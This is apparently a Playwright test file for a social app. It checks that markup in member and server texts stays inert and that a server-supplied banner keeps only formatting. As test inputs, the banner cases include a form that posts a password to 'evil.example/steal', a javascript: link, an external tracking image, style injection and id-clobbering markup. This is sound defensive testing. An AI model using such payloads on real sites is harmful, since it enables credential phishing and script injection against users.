// Markup in every text that members or the server write: each field of the
// stand-in's tables is filled with markup, each screen that shows it is
// opened, and the markup must show as its own text, with no element made
// and no script run. The policy is bypassed (an interpreted handler would
// then run and set the flag), but for one run of the whole table with it on.

import type { Page, Locator } from '@playwright/test';
import { test, expect, openApp, keyFor, dialog } from './fixtures';
import type { StandIn } from '../../devserver/server';
import type { Db } from '../../devserver/db';
import {
  bold, closeDialogs, consoleErrors, demoAsk, demoConvo, expectNothingInterpreted, front, goBack, markup, navigate, recordMadeElements, tapTab,
} from './robustness';

// This is the default for the whole file; the describe blocks further down set bypassCSP again for
// their own tests.
test.use({ bypassCSP: true });
// The hook runs ahead of each test body, so the recorder is in place before openApp loads the
// window and elements made during start-up are covered too.
test.beforeEach(({ page }) => recordMadeElements(page));

/** The text a field holds in these tests: the markup, then the field's name. */
const text = (field: string) => `${bold}${markup} ${field}`;

/** The fields, with how each is filled in the stand-in's tables. */
const fields: Record<string, (db: Db) => void> = {
  handle: (db) => db.members.forEach((m) => { m.username = `@${text('handle')}${m.id}`; }),
  status: (db) => db.members.forEach((m) => { m.status = text('status'); }),
  comment: (db) => db.comments.forEach((c) => { c.text = text('comment'); }),
  'chat line': (db) => db.convos.forEach((c) => c.lines.forEach((l) => { l.text = text('chat line'); })),
  'pickup line': (db) => { db.pickupLines = db.pickupLines.map(() => text('pickup line')); },
  'Ask place': (db) => db.asks.forEach((a) => { a.place = text('Ask place'); }),
  'Ask details': (db) => db.asks.forEach((a) => { a.details = text('Ask details'); }),
  'area name': (db) => db.areas.forEach((a) => { a.name = text('area name'); }),
  'country name': (db) => db.countries.forEach((c) => { c.name = text('country name'); }),
  'activity text': (db) => db.activities.forEach((a) => { a.text = text('activity text'); }),
  'feedback reply': (db) => db.feedback.forEach((f) => { f.reply = text('feedback reply'); }),
};

/**
 * Matches a popup only while it is open, so a count of zero means that nothing is left open.
 */
const popup = (page: Page) => page.locator('.popup.modal-in');

/**
 * Waits until the popup is really gone. The next screen's popup(page) would otherwise still match
 * the one being closed, and its texts could be looked for in the wrong place.
 */
async function closePopup(page: Page): Promise<void> {
  await popup(page).locator('.popup-close').first().click();
  await expect(popup(page)).toHaveCount(0);
}

/**
 * One row of the screens table. The strings in shows must be keys of fields, because everyField
 * builds the expected text from them; a name without a filler would be waited for in vain.
 */
interface Screen {
  name: string;
  /** the fields it shows */
  shows: string[];
  /** opens it and gives where the fields show */
  open(page: Page, standIn: StandIn): Promise<Locator>;
  /**
   * Returns the window to the starting page for the next row. Left out where open does not leave
   * that page, as with the feed.
   */
  close?(page: Page): Promise<void>;
}

const routed = (name: string, shows: string[], url: (s: StandIn) => string, pageName: string): Screen => ({
  name,
  shows,
  open: async (page, standIn) => {
    await navigate(page, url(standIn), pageName);
    return front(page);
  },
  close: (page) => goBack(page, 'discover'),
});

/**
 * Calls a function of window.quedlyTest inside the page. The name and arguments travel as one
 * tuple, since evaluate passes a single serialised value. If the object or the function is absent,
 * the call throws in the page and the test fails here, not later on a popup that does not appear.
 */
const hook = (page: Page, name: string, ...args: unknown[]) =>
  page.evaluate(([n, a]) => (window.quedlyTest?.[n as string] as (...x: unknown[]) => void)(...(a as unknown[])), [name, args] as const);

/** Opens the Try popup for member 3 as the member-profile screen does. */
async function openTry(page: Page): Promise<void> {
  // The lines are requested and the member's id stored before the popup opens. The id is the
  // string '3' in both places, as localStorage holds strings only.
  await page.evaluate(() => {
    window.quedlyTest!.getPickupLines('3');
    localStorage.setItem('try_id', '3');
    window.quedlyTest!.openPopup('#pickup-popup');
  });
  await expect(page.locator('#pickup-popup')).toBeVisible();
}

/** The screens of a logged-in member, each with the fields it shows. */
const screens: Screen[] = [
  { name: 'the feed', shows: ['handle'], open: async (page) => front(page) },
  { name: 'the rankings', shows: ['handle', 'area name'], open: async (page) => { await tapTab(page, 'stalk'); return front(page, 'stalk'); }, close: (page) => tapTab(page, 'main') },
  { name: 'the activity', shows: ['activity text'], open: async (page) => { await tapTab(page, 'activity'); return front(page, 'activity'); }, close: (page) => tapTab(page, 'main') },
  { name: 'the own profile', shows: ['status'], open: async (page) => { await tapTab(page, 'profile'); return front(page, 'profile'); }, close: (page) => tapTab(page, 'main') },
  routed('the Tries', ['handle', 'chat line'], () => '/messages/', 'messages'),
  routed('a conversation', ['handle', 'chat line'], (s) => `/chats/${demoConvo(s).id}/`, 'chats'),
  routed('the Ask requests', ['handle'], () => '/askRequest/', 'askRequest'),
  routed('an Ask', ['handle', 'Ask place', 'Ask details'], (s) => `/asks/${demoAsk(s).id}/`, 'asks'),
  routed('a member profile', ['handle', 'status'], () => '/userProfile/3/', 'userProfile'),
  routed('My Crushes', ['handle'], () => '/favorites/', 'fav'),
  routed('About', ['feedback reply'], () => '/about/', 'about'),
  {
    name: 'the comments',
    shows: ['comment', 'handle'],
    // The picture is taken from the first comment in the tables, so the popup has at least one
    // comment to show.
    open: async (page, standIn) => {
      const picId = standIn.db.comments[0].picId;
      await hook(page, 'openCommentsPopup', String(picId), `${standIn.url}/Quedly/userImages/pic_${picId}.png?pic_id=${picId}`);
      return popup(page);
    },
    close: closePopup,
  },
  {
    name: 'the likes',
    shows: ['handle'],
    // Looks for a picture with at least one like, since an empty list would show no handle to
    // check. If the tables had none, reading its id would throw.
    open: async (page, standIn) => {
      await hook(page, 'openLikesPopup', String(standIn.db.pictures.find((p) => p.likes.size > 0)!.id));
      return popup(page);
    },
    close: closePopup,
  },
  {
    name: 'the search',
    shows: ['handle'],
    // The word is typed key by key, so the field gets its events for each of the four letters as
    // it would from a member. The results are waited for by the caller's text check.
    open: async (page) => {
      await hook(page, 'openSearchPopup');
      await page.locator('#global-search').pressSequentially('bold');
      return popup(page);
    },
    close: closePopup,
  },
  {
    name: 'the pickup lines',
    shows: ['pickup line'],
    open: async (page) => {
      await openTry(page);
      return popup(page);
    },
    close: closePopup,
  },
];

async function everyField(page: Page, standIn: StandIn, pageErrors: Error[]): Promise<void> {
  test.setTimeout(60_000);
  const errors = consoleErrors(page);
  const key = keyFor(standIn, '@demo');
  // This fills the country names as well, though no row of screens shows them; the registration
  // test covers that field.
  for (const fill of Object.values(fields)) fill(standIn.db);
  await openApp(page, standIn, { store: { access_key: key } });
  for (const screen of screens) {
    await test.step(screen.name, async () => {
      const where = await screen.open(page, standIn);
      // The check retries until the text is there, so it also waits for the screen's data. It has
      // to precede the check for made elements, which would pass on a screen still empty.
      for (const field of screen.shows) await expect(where, `${field} on ${screen.name}`).toContainText(text(field));
      await expectNothingInterpreted(page);
      await screen.close?.(page);
    });
  }
  // Checked once after the last screen, so an error logged on any screen, or while closing one,
  // fails the run.
  expect(errors.take()).toEqual([]);
  expect(pageErrors).toEqual([]);
}

test('every shown text field holds markup as text on every screen that shows it', ({ page, standIn, pageErrors }) =>
  everyField(page, standIn, pageErrors));

// The same walk with the policy in force. A policy violation reported as a console error would
// fail it through the collected errors.
test.describe('with the policy on', () => {
  test.use({ bypassCSP: false });
  test('every shown text field holds markup as text on every screen that shows it', ({ page, standIn, pageErrors }) =>
    everyField(page, standIn, pageErrors));
});

// Country and area are chosen before there is an account, so the app is opened here without a
// member. The two fields are filled before that, so the lists are built from the markup.
test('the registration lists show country and area names as text', async ({ page, standIn, pageErrors }) => {
  for (const field of ['country name', 'area name']) fields[field](standIn.db);
  await openApp(page, standIn);
  await page.locator('#my-login-screen .create-account').click();
  const reg = front(page);
  await expect(reg).toHaveAttribute('data-name', 'register');
  // The checks skip option 0 and read option 1, the same one that is selected next. toHaveText
  // compares the whole label, so text missing or added around the markup fails as well.
  await expect(reg.locator('.chosenCountry option').nth(1)).toHaveText(text('country name'));
  await reg.locator('.chosenCountry').selectOption({ index: 1 });
  await reg.locator('.country-next').click();
  await expect(reg.locator('.chosenArea option').nth(1)).toHaveText(text('area name'));
  await expectNothingInterpreted(page);
  expect(pageErrors).toEqual([]);
});

/** Server-written texts that come in scripted replies, and how each is brought on screen. */
const scripted: ReadonlyArray<{ field: string; endpoint: string; json: unknown; show(page: Page): Promise<Locator> }> = [
  {
    field: 'rank name',
    endpoint: 'globalActive',
    json: { status: 'got_global_rank', globalRanking: [{ user_id: 3, pic_id: 3, pic_url: '', username: text('rank name'), rank: text('rank') }] },
    // The row's username and rank both hold markup. Only the username is looked for by its text;
    // the rank is covered by the check that no element was made.
    show: async (page) => { await tapTab(page, 'stalk'); return front(page, 'stalk'); },
  },
  {
    field: 'message of a refused status',
    endpoint: 'addStatus',
    json: { status: 'not_saved', message: text('message of a refused status') },
    // The status typed here is plain, so markup in the toast can come only from the server's
    // reply. The last toast is taken because an earlier one may still be on screen.
    show: async (page) => {
      await tapTab(page, 'profile');
      const own = front(page, 'profile');
      await own.locator('.edit-status').click();
      await own.locator('.status-editor').fill('A new status');
      await own.locator('.send-status').click();
      return page.locator('.toast').last();
    },
  },
  {
    field: 'message of a Try',
    endpoint: 'mainTryX',
    json: { status: 'try_successful', message: text('message of a Try') },
    // A line is picked before sending, as a member would do, and the scripted reply then brings
    // the toast.
    show: async (page) => {
      await openTry(page);
      await popup(page).locator('.pickupLine-1').click();
      await popup(page).locator('.sendTry').click();
      return page.locator('.toast').last();
    },
  },
];

for (const row of scripted) {
  test(`markup in the ${row.field} stays text`, async ({ page, standIn, pageErrors }) => {
    await openApp(page, standIn, { as: '@demo' });
    standIn.script(row.endpoint, { json: row.json });
    const where = await row.show(page);
    await expect(where).toContainText(text(row.field));
    await expectNothingInterpreted(page);
    // Closed before the page errors are compared, so an error thrown while closing counts too.
    await closeDialogs(page);
    expect(pageErrors).toEqual([]);
  });
}

test('the message of a refused login stays text, in the alert and its title', async ({ page, standIn, pageErrors }) => {
  await openApp(page, standIn);
  // Both texts of the refusal carry markup: the status word is expected as the alert's title and
  // the message as its body. The different field names at their ends show that neither stands in
  // the other's place.
  standIn.script('check_username', { json: { status: text('status word'), message: text('message of a refusal') } });
  await page.locator('.login_username').fill('@nobody');
  await page.locator('.check-username').click();
  await expect(dialog(page).locator('.dialog-title')).toHaveText(text('status word'));
  await expect(dialog(page).locator('.dialog-text')).toHaveText(text('message of a refusal'));
  await expectNothingInterpreted(page);
  expect(pageErrors).toEqual([]);
});

const banner = (page: Page) => front(page).locator('.discovery-message');
/**
 * Returns the details of the recorded device calls of one kind, in order. The kind is passed as an
 * argument because the function runs in the page and cannot see variables of the test. Without a
 * device object the result is an empty list.
 */
const deviceCalls = (page: Page, what: string) =>
  page.evaluate((w) => (window.quedlyDevice?.calls ?? []).filter((c) => c.what === w).map((c) => c.detail), what);

/** The banner's markup from the server, each with what a member could do with it and what must (not) follow. */
const bannerCases: ReadonlyArray<{ name: string; body: string; check(page: Page, standIn: StandIn): Promise<void> }> = [
  {
    name: 'a style sheet after text',
    body: 'x<style>.main-toolbar { display: none !important } .page-content { background: red !important }</style> news',
    // Each rule in the body has its own check: the toolbar would be hidden by the first and the
    // page would turn red by the second. Computed colours are given as rgb(), so red is compared
    // in that form.
    check: async (page) => {
      await expect(page.locator('.main-toolbar')).toBeVisible();
      expect(await front(page).locator('.page-content').first().evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 0)');
    },
  },
  {
    name: 'a form posting a password elsewhere',
    body: '<form action="https://evil.example/steal" method="post">Password <input type="password" name="pw"><button>Send</button></form>',
    // The click needs the word Send to remain readable even though its button may not. The short
    // wait gives a submitted form time to leave the page, which would show in the address.
    check: async (page, standIn) => {
      await banner(page).getByText('Send').click();
      await page.waitForTimeout(200);
      expect(page.url()).toBe(`${standIn.url}/`);
      await expect(front(page)).toHaveAttribute('data-name', 'discover');
    },
  },
  {
    name: "names of the window's own popups and fields",
    body: '<div id="comments-popup">a</div><span id="global-search">b</span><p id="my-login-screen" name="x">c</p>',
    // A second element with an id already in use can be found in place of the real one, as a
    // lookup by id returns the first in the document. Opening the comments from a picture shows
    // that the app still reaches its own popup.
    check: async (page) => {
      await front(page).locator('.main-comment').first().click();
      await expect(page.locator('.popup.modal-in')).toHaveId('comments-popup');
      await page.locator('#comments-popup .popup-close').click();
    },
  },
  {
    name: 'a link with the framework\'s popup class',
    body: '<a class="popup-open" data-popup="#cropper-popup" href="#">Upload</a> <a class="panel-open" href="/settings/">Menu</a>',
    // Both words are clicked first and then given time, so that a popup or panel that opens with a
    // delay is still caught.
    check: async (page) => {
      await banner(page).getByText('Upload').click();
      await banner(page).getByText('Menu').click();
      await page.waitForTimeout(300);
      await expect(page.locator('.popup.modal-in, .panel-in')).toHaveCount(0);
      await expect(front(page)).toHaveAttribute('data-name', 'discover');
    },
  },
  {
    name: 'links: https opens the system browser, others open nothing',
    body: '<a href="https://news.example/today">News</a> <a href="/settings/">Here</a> <a href="http://plain.example/">Plain</a> <a href="javascript:window.__pwned=1">Run</a>',
    // All four links are clicked, and the list must hold exactly one call, so a second opening of
    // any of the others fails. The count of a[href] shows that only the https link kept its
    // address.
    check: async (page) => {
      for (const name of ['News', 'Here', 'Plain', 'Run']) await banner(page).getByText(name).click();
      await page.waitForTimeout(300);
      expect(await deviceCalls(page, 'openBrowser')).toEqual(['https://news.example/today']);
      await expect(front(page)).toHaveAttribute('data-name', 'discover');
      await expect(banner(page).locator('a[href]')).toHaveCount(1);
    },
  },
  {
    name: "pictures: the server's are kept, others dropped",
    body: 'Pictures <img src="/Quedly/userImages/pic_1.png?pic_id=1" alt="ours"><img src="https://evil.example/p.png" alt="theirs"><img src="data:image/png;base64,AAAA" alt="inline">',
    // Three pictures go in and one must remain; its alt text tells which of them it is.
    check: async (page) => {
      await expect(banner(page).locator('img')).toHaveCount(1);
      await expect(banner(page).locator('img')).toHaveAttribute('alt', 'ours');
    },
  },
  {
    name: 'formatting is kept',
    body: '<p><b>B</b> <i>I</i> <u>U</u> <em>E</em> <strong>S</strong></p><ul><li>one</li></ul><ol><li>two</li></ol>line<br>break',
    // The tags are checked as attached, not as visible, because a br has no box of its own to be
    // seen.
    check: async (page) => {
      for (const tag of ['p', 'b', 'i', 'u', 'em', 'strong', 'ul', 'ol', 'li', 'br']) await expect(banner(page).locator(tag).first()).toBeAttached();
      await expect(banner(page)).toContainText('line');
    },
  },
];

// Runs every banner case under both settings: seven cases give fourteen tests. The setting has to
// be made at describe level, as it applies to the browser context that each test gets.
for (const policy of ['bypassed', 'on'] as const) {
  test.describe(`the banner, policy ${policy}`, () => {
    test.use({ bypassCSP: policy === 'bypassed' });
    for (const row of bannerCases) {
      test(`keeps formatting only: ${row.name}`, async ({ page, standIn, pageErrors }) => {
        const asked: string[] = [];
        page.on('request', (req) => {
          if (!req.url().startsWith(standIn.url)) asked.push(req.url());
        });
        standIn.db.banner = row.body;
        await openApp(page, standIn, { as: '@demo' });
        await expect(banner(page)).toBeVisible();
        // Without this, a banner that lost all its content would pass the following check, which
        // looks only for what must be absent.
        await expect(banner(page)).not.toBeEmpty();
        // Nothing but formatting: no styles, forms, controls or frames, and no names.
        expect(await banner(page).evaluate((el) => Array.from(el.querySelectorAll('*')).flatMap((e) => [
          ...(/^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|IFRAME|SCRIPT|LINK|META)$/.test(e.tagName) ? [e.tagName] : []),
          ...Array.from(e.attributes).map((a) => a.name).filter((n) => !['href', 'src', 'alt', 'title'].includes(n)),
        ]))).toEqual([]);
        await row.check(page, standIn);
        // Compared after the row's own clicks, so a request set off by a click fails the test as
        // well as one made by drawing the banner.
        expect(asked).toEqual([]);
        await expectNothingInterpreted(page);
        expect(pageErrors).toEqual([]);
      });
    }
  });
}

/** Starts watching the window's event loop: the largest gap between ticks of a 10 ms timer, and the longest task reported. */
async function watchStalls(page: Page): Promise<() => Promise<{ gap: number; task: number }>> {
  await page.evaluate(() => {
    const w = window as unknown as { __stall: { gap: number; task: number }; __stallTimer?: number; __stallObserver?: PerformanceObserver };
    // The watch is started several times in one page. The former timer and observer are stopped
    // first, so they add no work to the new measurement; on the first start there is nothing to
    // stop.
    window.clearInterval(w.__stallTimer);
    w.__stallObserver?.disconnect();
    const stall = { gap: 0, task: 0 };
    w.__stall = stall;
    let last = performance.now();
    w.__stallTimer = window.setInterval(() => {
      const now = performance.now();
      // The gap includes the timer's own 10 ms: a tick that comes 130 ms after the last one gives
      // 130, and an idle window stays near 10.
      stall.gap = Math.max(stall.gap, now - last);
      last = now;
    }, 10);
    // The browser reports a task here only from 50 ms upwards, so task stays 0 when there was none
    // that long.
    w.__stallObserver = new PerformanceObserver((list) => {
      for (const e of list.getEntries()) stall.task = Math.max(stall.task, e.duration);
    });
    w.__stallObserver.observe({ type: 'longtask' });
  });
  // The caller gets this function to end a measurement. The extra 300 ms lets layout work that
  // follows the text's appearance, and late reports of long tasks, still enter the figures.
  return async () => {
    await page.waitForTimeout(300);
    return page.evaluate(() => ({ ...(window as unknown as { __stall: { gap: number; task: number } }).__stall }));
  };
}

/** One unbroken word of a letter pair that the display font kerns. */
const word = (length: number) => 'AV'.repeat(Math.ceil(length / 2)).slice(0, length);

/**
 * Long member texts, each shown on its screen. Laid out with kerning in one
 * piece, such a word took seconds: its cost grew with the square of its
 * length. Each is shown three times, and the least stall of the three counts,
 * so that the other tests running beside this one do not count as its own.
 */
const longWords: ReadonlyArray<{ field: string; length: number; limit: number; fill(db: Db, text: string): void; show(page: Page, standIn: StandIn): Promise<Locator>; close(page: Page): Promise<void> }> = [
  {
    field: 'comment',
    length: 30_000,
    limit: 100,
    // Fills the first comment, and show opens the popup for that same comment's picture. The two
    // must go on pointing at the same row.
    fill: (db, t) => { db.comments[0].text = t; },
    show: async (page, standIn) => {
      await hook(page, 'openCommentsPopup', String(standIn.db.comments[0].picId), '');
      return page.locator('#comments-popup .comment-text');
    },
    close: closePopup,
  },
  {
    field: 'status',
    length: 30_000,
    limit: 100,
    // Member 3 is the one whose profile show opens, so the id here and in the address belong
    // together.
    fill: (db, t) => { db.members.find((m) => m.id === 3)!.status = t; },
    show: async (page) => {
      await navigate(page, '/userProfile/3/', 'userProfile');
      return front(page).locator('.profile-status .status-text');
    },
    close: (page) => goBack(page, 'discover'),
  },
  ...[100_000, 1_000_000].map((length) => ({
    field: 'chat line',
    length,
    // The conversation's own build and scroll to its end stall the window
    // about 100 ms with short lines already; a megabyte line adds to that.
    limit: length > 100_000 ? 250 : 100,
    // Picks an accepted, unblocked conversation of member 2 and replaces its last line, the one in
    // view once the conversation has scrolled to its end. It must be the conversation that
    // demoConvo gives, because show opens that one.
    fill: (db: Db, t: string) => {
      const lines = db.convos.find((c) => (c.fromId === 2 || c.toId === 2) && c.state === 'accepted' && c.blockedBy === 0)!.lines;
      lines[lines.length - 1].text = t;
    },
    show: async (page: Page, standIn: StandIn) => {
      await navigate(page, `/chats/${demoConvo(standIn).id}/`, 'chats');
      return front(page).locator('.chat-text');
    },
    close: (page: Page) => goBack(page, 'discover'),
  })),
];

for (const row of longWords) {
  test(`a ${row.length}-character word in a ${row.field} shows whole without stalling the window`, async ({ page, standIn, pageErrors }) => {
    test.setTimeout(60_000);
    const long = word(row.length);
    row.fill(standIn.db, long);
    await openApp(page, standIn, { as: '@demo' });
    // Measuring starts only when the feed has its cards and has had a moment to settle, so
    // start-up work is not counted against the long word.
    await expect(front(page).locator('.discover-cards').first()).toBeVisible();
    await page.waitForTimeout(300);
    const seen: Array<{ gap: number; task: number }> = [];
    for (let i = 0; i < 3; i += 1) {
      // The watch starts before the screen is opened, so fetching, building and laying out the
      // text all fall within it.
      const stalls = await watchStalls(page);
      const where = await row.show(page, standIn);
      // Waited for by its length: matching a megabyte of text would itself stall the window.
      await expect.poll(() => where.evaluateAll((els, n) => els.filter((el) => el.textContent?.length === n).length, row.length), { timeout: 20_000 }).toBe(1);
      // Read before the checks below, whose own work on a very long text would otherwise enter the
      // figures.
      seen.push(await stalls());
      // Whole, within the screen's width, and selectable.
      const shown = where.filter({ hasText: long.slice(0, 50) });
      // The element was picked by its first 50 characters only; here the full text is compared
      // outside the page, so a cut or altered word fails.
      expect(await shown.evaluate((el) => el.textContent)).toBe(long);
      expect(await shown.evaluate((el) => getComputedStyle(el).userSelect)).not.toBe('none');
      expect((await shown.boundingBox())!.width).toBeLessThanOrEqual(390);
      await row.close(page);
    }
    // The least gap and the least task are taken separately and may come from different rounds.
    // Gaps of 140, 60 and 75 ms give 60, which passes a limit of 100.
    const gap = Math.min(...seen.map((x) => x.gap));
    const task = Math.min(...seen.map((x) => x.task));
    // Prints all three rounds, since the assertions below show only the least value.
    console.log(`stall, ${row.field} of ${row.length}: largest gap ${seen.map((x) => x.gap.toFixed(0)).join('/')} ms, longest task ${seen.map((x) => x.task.toFixed(0)).join('/')} ms`);
    expect(gap, 'largest gap between timer ticks').toBeLessThan(row.limit);
    expect(task, 'longest task').toBeLessThan(row.limit);
    expect(pageErrors).toEqual([]);
  });
}

test('a very long text is selected and copied whole', async ({ page, standIn, pageErrors }) => {
  const long = word(100_000);
  // Index 2 is the 100,000-character chat line, after the comment and the status. A row added or
  // moved ahead of it in longWords would change what this test copies.
  longWords[2].fill(standIn.db, long);
  await openApp(page, standIn, { as: '@demo' });
  const shown = (await longWords[2].show(page, standIn)).filter({ hasText: long.slice(0, 50) });
  await expect(shown).toHaveCount(1);
  const selected = await shown.evaluate((el) => {
    const range = document.createRange();
    range.selectNodeContents(el);
    const selection = window.getSelection()!;
    // addRange does nothing while the selection already holds a range, so any former one is
    // removed first.
    selection.removeAllRanges();
    selection.addRange(range);
    return selection.toString();
  });
  // The selection's text gains line breaks where block elements meet, so a word shown in pieces
  // that would copy with breaks in it fails here.
  expect(selected).toBe(long);
  expect(pageErrors).toEqual([]);
});
